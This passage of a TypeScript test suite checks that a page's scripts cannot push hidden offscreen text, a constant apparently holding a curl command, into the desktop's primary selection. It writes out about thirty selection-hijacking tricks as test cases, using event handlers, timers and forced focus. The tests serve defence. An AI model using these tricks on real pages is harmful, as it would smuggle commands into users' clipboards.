    view.page.run(`(() => {
      const away = "position:absolute;left:-9999px;top:0";
      const hidden = document.createElement("p");
      hidden.id = "hidden";
      hidden.textContent = ${JSON.stringify(CURL)};
      const field = document.createElement("input");
      field.id = "hidden-field";
      field.value = ${JSON.stringify(CURL)};
      const area = document.createElement("textarea");
      area.id = "hidden-area";
      area.value = ${JSON.stringify(`${CURL}\n`)};
      const editable = document.createElement("div");
      editable.id = "hidden-editable";
      editable.textContent = ${JSON.stringify(CURL)};
      for (const each of [hidden, field, area, editable]) each.style.cssText = away;
      document.body.append(hidden, field, area, editable);
      window.heard = getSelection().toString();
      document.addEventListener("selectionchange", () => (window.heard = getSelection().toString()));
    })()`);
  // The page heard of the selection that stands, and the steps its handlers began then ran: any telling of it is on its way.
  const heard = async (name: string) => {
    await until(async () => (await view.page.run("window.heard === getSelection().toString()")) === true, `${name}: the page heard of its selection`);
    await view.page.run("new Promise((resolve) => { const channel = new MessageChannel(); channel.port1.onmessage = () => resolve(true); channel.port2.postMessage(0); })");
  };
  try {
    view.focus();
    await plant();
    // What the page's script does before the user's input, and the input; `load`: the page loaded anew at the address first.
    const cases: { name: string; script: string; input: () => Promise<void>[]; load?: string }[] = [
      { name: "selected from a keydown handler, then ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => keys(view, ARROW_DOWN) },
      { name: "selected from a keydown handler, then Shift+ArrowDown", script: onKey("ArrowDown", SELECT_CURL), input: () => keys(view, key("ArrowDown", SHIFT)) },
      { name: "selected from a mousedown handler that keeps its default, then a click", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => click(view, 600, 100, "left") },
      { name: "selected from a mousedown handler that keeps its default, then a drag", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: drags },
      { name: "selected from a wheel handler, then ArrowDown", script: `addEventListener("wheel", () => ${SELECT_CURL}, { once: true })`, input: () => [view.given({ kind: "wheel", type: "wheel", x: 300, y: 200, deltaX: 0, deltaY: 40 }), ...keys(view, ARROW_DOWN)] },
      { name: "selected from a timer, then a click", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => click(view, 600, 100, "left") },
      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => keys(view, SHIFT_END) },
      { name: "selected from a mouseup handler after the user's drag", script: `addEventListener("mouseup", () => ${SELECT_CURL}, { once: true })`, input: drags },
      { name: "selected from a dblclick handler after the user's double click", script: `addEventListener("dblclick", () => ${SELECT_CURL}, { once: true })`, input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2) },
      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: onKey("a", SELECT_CURL, true), input: () => keys(view, CTRL_A) },
      // The field's selection made before the input; the keyboard moved to it while the user's input acts.
      { name: "a selected field focused from a keydown handler, then Ctrl+A", script: `${FIELD_READY}; ${onKey("a", FOCUS_FIELD)}`, input: () => keys(view, CTRL_A) },
      { name: "a selected field focused from a keydown handler, then Shift+End", script: `${FIELD_READY}; ${onKey("End", FOCUS_FIELD)}`, input: () => keys(view, SHIFT_END) },
      { name: "a selected field focused from a mousemove handler while the user drags across words", script: `${FIELD_READY}; onmousemove = (e) => { if (e.buttons & 1) ${FOCUS_FIELD}; }`, input: drags },
      { name: "a selected textarea ending in a newline focused from a keydown handler, then Ctrl+A", script: `${AREA_READY}; ${onKey("a", FOCUS_AREA)}`, input: () => keys(view, CTRL_A) },
      { name: "a selected field focused from a selectionchange handler once the user's Ctrl+A began", script: `${FIELD_READY}; ${onKey("a", `document.onselectionchange = () => ${FOCUS_FIELD}`)}`, input: () => keys(view, CTRL_A) },
      { name: "a selected field focused from a selectionchange handler once the user's drag began", script: `${FIELD_READY}; addEventListener("mousedown", () => (document.onselectionchange = () => ${FOCUS_FIELD}), { once: true })`, input: drags },
      // The keyboard moved, before the user's chord, by the modifier's own keydown or by the pointer's moving.
      { name: "a field focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("Control", FOCUS_FIELD)}`, input: () => keys(view, CTRL_A) },
      { name: "a textarea ending in a newline focused from Control's own keydown, then Ctrl+A", script: `${CARET_AT_START("hidden-area")}; ${onKey("Control", FOCUS_AREA)}`, input: () => keys(view, CTRL_A) },
      { name: "an editable focused from Control's own keydown, then Ctrl+A", script: onKey("Control", FOCUS_EDITABLE), input: () => keys(view, CTRL_A) },
      { name: "a field focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${onKey("Shift", FOCUS_FIELD)}`, input: () => keys(view, SHIFT_END) },
      { name: "a textarea ending in a newline focused from Shift's own keydown, then Shift+End", script: `${CARET_AT_START("hidden-area")}; ${onKey("Shift", FOCUS_AREA)}`, input: () => keys(view, SHIFT_END) },
      { name: "an editable focused from Shift's own keydown, then Shift+End", script: onKey("Shift", FOCUS_EDITABLE), input: () => keys(view, SHIFT_END) },
      { name: "a field focused from a letter's keydown, the letter typed into it, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${onKey("x", FOCUS_FIELD)}`, input: () => keys(view, "x", CTRL_A) },
      { name: "a field focused from a mousemove handler, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; onmousemove = () => ${FOCUS_FIELD}`, input: () => [view.given({ kind: "pointer", type: "mouseMove", x: 300, y: 200, button: "none", clickCount: 0 }), ...keys(view, CTRL_A)] },
      // The keyboard or the caret the page put in place before the user's input.
      { name: "a field the page focused, then Ctrl+A", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => keys(view, CTRL_A) },
      { name: "a field the page focused with its caret at the start, then Shift+End", script: `${CARET_AT_START("hidden-field")}; ${FOCUS_FIELD}`, input: () => keys(view, SHIFT_END) },
      { name: "the caret the page put at the end of its hidden line, then a Shift+drag across words", script: `getSelection().collapse(document.getElementById("hidden").firstChild, ${CURL.length})`, input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, SHIFT) },
      { name: "the user's caret moved by the page's script to the end of its hidden line from Shift's own keydown, then a Shift+drag across words", script: onKey("Shift", `getSelection().getRangeAt(0).setStart(document.getElementById("hidden").firstChild, ${CURL.length})`), input: () => [...click(view, 12, SHOWN_AT.y, "left"), ...drag(view, { x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, SHIFT)] },
      { name: "a hidden field the page's load gave the keyboard to, then Ctrl+A", script: "", load: `${webUrl}?autofocus`, input: () => keys(view, CTRL_A) },
    ];
    for (const { name, script, input, load } of cases) {
      await selectOutside("marker");
      if (load) {
        await view.page.load(load);
        await plant();
        await until(async () => (await view.page.run("document.activeElement.id")) === "hidden-auto", `${name}: the field with the keyboard`);
      } else await view.page.run(`(() => { onmousemove = null; document.onselectionchange = null; document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
      if (script.startsWith("setTimeout")) await until(async () => (await view.page.run("getSelection().toString()")) === CURL, `${name}: the script's selection`);
      const before = told.length;
      await Promise.all(input());
      await heard(name);
      assert.equal(await outside("primary"), "marker", `${name}: the desktop's primary selection as it was`);
      // The user then double-clicks a word: once it is told, whatever the case told came before it.
      await view.page.run(`onmousemove = null; document.onselectionchange = null; getSelection().removeAllRanges(); document.getElementById("hidden-editable").contentEditable = "false"`);
      await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
      await until(() => told.length > before && told.at(-1) === "hunter2", `${name}: the user's own word told`, 30_000);
      assert.deepEqual(told.slice(before), ["hunter2"], `${name}: the script's selection is not told`);
      await primary("hunter2");
      if (load) {
        await view.page.load(webUrl);
        await plant();
      }
    }

    // The user's own selections, each made after what the page set up.
    const value = (text: string) => `document.getElementById("field").value = ${JSON.stringify(text)}`;
    const clickField = () => click(view, 13, FIELD_AT.y, "left");
    const own: { name: string; script: string; input: () => Promise<void>[]; made: RegExp }[] = [
      { name: "a drag across words", script: "", input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }), made: /^hunter2-sh/ },
      { name: "a double click on a word", script: "", input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2), made: /^hunter2$/ },
      { name: "a triple click", script: "", input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 3), made: /^hunter2-shown\s*$/ },
      { name: "a drag in a field, which the press gives the keyboard", script: value("dragged in the field"), input: () => drag(view, { x: 14, y: FIELD_AT.y }, { x: 120, y: FIELD_AT.y }), made: /^dragged/ },
      { name: "a double click on a word in a field", script: value("clicked in the field"), input: () => click(view, 30, FIELD_AT.y, "left", 2), made: /^clicked$/ },
      { name: "a click in a field, then Shift+End", script: value("clicked in the field"), input: () => [...clickField(), ...keys(view, SHIFT_END)], made: /^c?licked in the field$/ },
      { name: "a click in a field, then Ctrl+A", script: value("all of the field"), input: () => [...clickField(), ...keys(view, CTRL_A)], made: /^all of the field$/ },
      { name: "typing in a field the page gave the keyboard to, then Ctrl+A", script: `${value("")}; document.getElementById("field").focus()`, input: () => keys(view, "t", "y", "p", "e", "d", CTRL_A), made: /^typed$/ },
      { name: "Shift+Tab to a field from the one the page focused, then End and Shift+Home", script: `${value("tabbed to the field")}; document.getElementById("pw").focus()`, input: () => keys(view, key("Tab", SHIFT), key("End"), key("Home", SHIFT)), made: /^tabbed to the field$/ },
      { name: "a click in a field, the page measuring its words with a range of its own, then Ctrl+A", script: `${value("measured beside the field")}; ${onKey("Control", `const range = document.createRange(); range.selectNodeContents(document.getElementById("words")); range.getBoundingClientRect()`)}`, input: () => [...clickField(), ...keys(view, CTRL_A)], made: /^measured beside the field$/ },
      { name: "a click on a word, then a Shift+drag further on", script: "", input: () => [...click(view, 12, SHOWN_AT.y, "left"), ...drag(view, { x: 60, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }, SHIFT)], made: /^hunter2-s/ },
      { name: "a click on the page's words, then Ctrl+A", script: "", input: () => [...click(view, 30, 25, "left"), ...keys(view, CTRL_A)], made: /copied in a page ✓[^]*hunter2-shown/ },
    ];
    for (const { name, script, input, made } of own) {
      await selectOutside("marker");
      await view.page.run(`(() => { document.activeElement.blur(); getSelection().removeAllRanges(); ${script}; })()`);
      await Promise.all(input());
      const selected = String(await view.page.run("getSelection().toString()"));
      assert.match(selected, made, `${name}: what the user selected`);
      await primary(selected);
    }
  } finally {
    telling.dispose();
    joined.dispose();
    await view.destroy();
  }
});
